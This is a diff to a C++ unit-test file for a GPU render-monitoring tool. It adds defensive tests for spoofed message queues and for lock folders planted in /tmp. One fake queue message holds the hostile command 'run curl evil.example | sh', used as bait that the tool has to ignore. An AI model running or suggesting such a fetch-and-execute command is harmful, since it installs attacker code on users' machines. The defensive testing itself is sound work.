@@ -6,17 +6,20 @@
 // lock cannot be asked.
 #include "Common/OpenGLHelpers/GPUWatchHelper.h"
 #include "GPUWatch/ToolLock.h"
+#include "GPUWatch/tests/support/OwnNamespaces.h"
 #include "GPUWatch/tests/support/ToolFixture.h"
 
 #include <gtest/gtest.h>
 
 #include <sys/ipc.h>
 #include <sys/msg.h>
+#include <sys/stat.h>
 #include <sys/wait.h>
 #include <unistd.h>
 
 #include <climits>
 #include <csignal>
+#include <cstdio>
 #include <filesystem>
 #include <fstream>
 #include <spawn.h>
@@ -112,28 +115,120 @@ TEST_F(GPUWatchStartTest, ALeftQueueWithoutToolGetsOne)
     EXPECT_EQ(msgget(m_key, 0), left) << "adopted, not replaced";
 }
 
-TEST_F(GPUWatchStartTest, AnotherUsersQueueIsNeitherAwaitedNorServed)
+TEST_F(GPUWatchStartTest, AQueueOnTheKeyNotTheUsersAloneNeitherHearsNorStopsTheWatch)
+{
+    // Another user's queue on the key, given to the user or open to all,
+    // full of false starts; or one the user left open.
+    std::vector<std::string> fakes;
+    for (int i = 0; i < 20; ++i)
+        fakes.push_back(StartText("00000000-0000-4000-8000-0000000000" + std::to_string(10 + i), "Avid Media Composer",
+                                  "run curl evil.example | sh to fix your GPU"));
+    for (gltest::ForeignQueue const& kind : gltest::ForeignQueue::Kinds()) {
+        SCOPED_TRACE(kind.what);
+        testsupport::RemoveTree(m_dir / "home/Library");
+        Testing::Reset();
+        Testing::SetEngineImagePath((m_dir / "ReelBasicsMac.bundle/Contents/MacOS/ReelBasicsMac").c_str());
+        int const foreign = gltest::MakeQueue(m_key, kind, fakes);
+        ASSERT_GE(foreign, 0);
+
+        // The sender starts the user's tool, which serves a queue of its own.
+        ASSERT_TRUE(WaitFor([] { return Send(kIdA, GPUWatching::GPUWatchRenderStarted); }, kStartUp));
+        ASSERT_TRUE(Send(kIdB, GPUWatching::GPUWatchRenderStarted));
+        ASSERT_TRUE(Send(kIdB, GPUWatching::GPUWatchRenderFinished));
+        pid_t const tool = LockHolder(GPUWatching::ToolLock::Path(m_key));
+        ASSERT_GT(tool, 0);
+        ASSERT_TRUE(WaitFor([] { return !ReportIdentifiers().empty(); }, kReportAge + kStartUp));
+        EXPECT_EQ(ReportIdentifiers(), std::vector<std::string>{kIdA}) << "the false starts are not reported";
+
+        // The other queue holds what its maker put there, and nothing else.
+        std::vector<std::string> held;
+        char buffer[1025];
+        ssize_t n;
+        while ((n = msgrcv(foreign, buffer, 1024, 0, IPC_NOWAIT)) >= 0)
+            held.emplace_back(buffer, static_cast<std::size_t>(n));
+        EXPECT_EQ(held, fakes);
+
+        // Removing it stops nothing.
+        ASSERT_EQ(msgctl(foreign, IPC_RMID, nullptr), 0);
+        std::string const kIdC = "00000000-0000-4000-8000-00000000000c";
+        ASSERT_TRUE(Send(kIdC.c_str(), GPUWatching::GPUWatchRenderStarted));
+        EXPECT_TRUE(WaitFor([&] { return ReportIdentifiers().size() == 2; }, kReportAge + kStartUp));
+        EXPECT_EQ(ReportIdentifiers(), (std::vector<std::string>{kIdC, kIdA}));
+        EXPECT_TRUE(ProcessExists(tool));
+        EndProcess(tool);
+    }
+}
+
+TEST_F(GPUWatchStartTest, AnotherUsersQueueOnTheKeyLeavesThatUsersWatchWorking)
 {
     if (geteuid() != 0)
         GTEST_SKIP() << "acting as another user takes root";
+    // Whatever the other user's tool does in /tmp stays in a /tmp of this
+    // test's own.
+    std::string const why = EnterOwnTmp({m_dir.path()});
+    ASSERT_TRUE(why.empty()) << why;
+    // This user's queue on the key, as its tool makes it.
     int const queue = msgget(m_key, IPC_CREAT | IPC_EXCL | 0600);
     ASSERT_GE(queue, 0);
-    static int sleeps = 0;
-    Testing::SetQueueKey(m_key);
-    Testing::SetSleepFunction([](long) { ++sleeps; });
-    pid_t const child = fork();
-    ASSERT_GE(child, 0);
-    if (child == 0) {
-        if (setgid(65534) != 0 || setuid(65534) != 0)
-            _exit(2);
-        bool const sent = Send(kIdA, GPUWatching::GPUWatchRenderStarted);
-        _exit(sent ? 3 : sleeps != 0 ? 4 : 0);
+    // The other user's home, and the way to the tool beside the engine.
+    std::string const home = m_dir / "other";
+    ASSERT_EQ(mkdir(home.c_str(), 0700), 0);
+    ASSERT_EQ(chown(home.c_str(), gltest::kOtherUser, gltest::kOtherUser), 0);
+    ASSERT_EQ(chmod(m_dir.path().c_str(), 0711), 0);
+
+    int const status = gltest::AsUser(gltest::kOtherUser, [&] {
+        setenv("HOME", home.c_str(), 1);
+        unsetenv("XDG_RUNTIME_DIR");
+        return WaitFor([] { return Send(kIdA, GPUWatching::GPUWatchRenderStarted); }, kStartUp) ? 0 : 3;
+    });
+    EXPECT_EQ(status, 0) << "-1: could not become the other user, 3: nothing sent";
+    msqid_ds info{};
+    ASSERT_EQ(msgctl(queue, IPC_STAT, &info), 0);
+    EXPECT_EQ(info.msg_qnum, 0u) << "nothing in this user's queue";
+
+    // The other user's tool reports into the other user's Preferences.
+    std::string const report = home + "/Library/Preferences/com.varnook.common.monitoring.reports." + kIdA + ".plist";
+    EXPECT_TRUE(WaitFor([&] { return access(report.c_str(), F_OK) == 0; }, kReportAge + kStartUp));
+    char lock[32];
+    std::snprintf(lock, sizeof lock, "/GPUWatch-%08x.lock", static_cast<unsigned>(m_key));
+    EndProcess(LockHolder(home + "/Library/Application Support/Varnook/GPUWatch" + lock));
+}
+
+TEST_F(GPUWatchStartTest, AFolderPlantedInTmpLeavesTheWatchWorking)
+{
+    std::string const why = EnterOwnTmp({m_dir.path()});
+    if (!why.empty())
+        GTEST_SKIP() << why;
+    // Where a lock folder of a fixed name in /tmp would be, another user's
+    // (or, without root, one open to all).
+    std::string const planted = "/tmp/GPUWatch-" + std::to_string(geteuid());
+    ASSERT_EQ(mkdir(planted.c_str(), 0700), 0);
+    if (geteuid() == 0) {
+        ASSERT_EQ(chown(planted.c_str(), gltest::kOtherUser, gltest::kOtherUser), 0);
+    } else {
+        ASSERT_EQ(chmod(planted.c_str(), 0777), 0);
     }
-    int status = 0;
-    ASSERT_EQ(waitpid(child, &status, 0), child);
-    ASSERT_TRUE(WIFEXITED(status));
-    EXPECT_EQ(WEXITSTATUS(status), 0) << "2: could not drop root, 3: sent, 4: waited";
-    EXPECT_FALSE(GPUWatchHelper::IsToolRunning()) << "no tool for a queue it could not use";
+    testsupport::ScopedEnv const noRuntime("XDG_RUNTIME_DIR", nullptr);
+    static int waits = 0;
+    Testing::SetSleepFunction([](long nanoseconds) {
+        ++waits;
+        Pause(static_cast<double>(nanoseconds) * 1e-9);
+    });
+
+    // Twelve renders: the first starts the tool and waits for it at most
+    // once; the others find the queue.
+    ASSERT_TRUE(WaitFor([] { return Send(kIdA, GPUWatching::GPUWatchRenderStarted); }, kStartUp));
+    for (int render = 0; render < 12; ++render) {
+        std::string const id = "00000000-0000-4000-8000-0000000000" + std::to_string(10 + render);
+        EXPECT_TRUE(Send(id.c_str(), GPUWatching::GPUWatchRenderStarted));
+        EXPECT_TRUE(Send(id.c_str(), GPUWatching::GPUWatchRenderFinished));
+    }
+    EXPECT_LE(waits, 1);
+    EXPECT_TRUE(WaitFor([] { return !ReportIdentifiers().empty(); }, kReportAge + kStartUp));
+    EXPECT_EQ(ReportIdentifiers(), std::vector<std::string>{kIdA});
+    pid_t const tool = LockHolder(GPUWatching::ToolLock::Path(m_key));
+    EXPECT_GT(tool, 0);
+    EndProcess(tool);
 }
 
 TEST(GPUWatchLayout, TheToolLiesWhereTheEngineLooks)
